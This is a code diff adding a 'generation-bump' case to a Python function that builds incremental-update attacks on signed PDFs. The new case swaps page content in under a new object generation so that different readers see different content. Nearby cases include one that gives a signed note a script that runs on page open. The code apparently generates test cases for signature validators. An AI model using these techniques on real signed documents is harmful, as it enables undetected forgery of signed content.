@@ -545,6 +545,15 @@ def later_attack(kind, data, objects, size):
             action = b""
         bodies.append((n, b"<< /Type /Annot " + annotation + b" /Rect [0 0 200 200] /P 3 0 R " + action + b" >>"))
         return append_objects(data, bodies, n + 2)
+    if kind == "generation-bump":
+        # The page's content written as generation 1 of its number: the
+        # signed references to generation 0 name it for some readers and
+        # nothing for others.
+        body = b"4 1 obj\n" + evil_content() + b"\nendobj\n"
+        out = data if data.endswith(b"\n") else data + b"\n"
+        xref = len(out) + len(body)
+        return out + body + b"xref\n4 1\n%010d 00001 n \ntrailer\n<< /Size %d /Root 1 0 R /Prev %d >>\n" \
+            b"startxref\n%d\n%%%%EOF\n" % (len(out), size, last_startxref(data), xref)
     if kind == "note-gains-script":
         # A note the signature covers, given a script that runs when the page opens.
         ref, note = next((k[4:], dict(e["value"])) for k, e in objects.items()
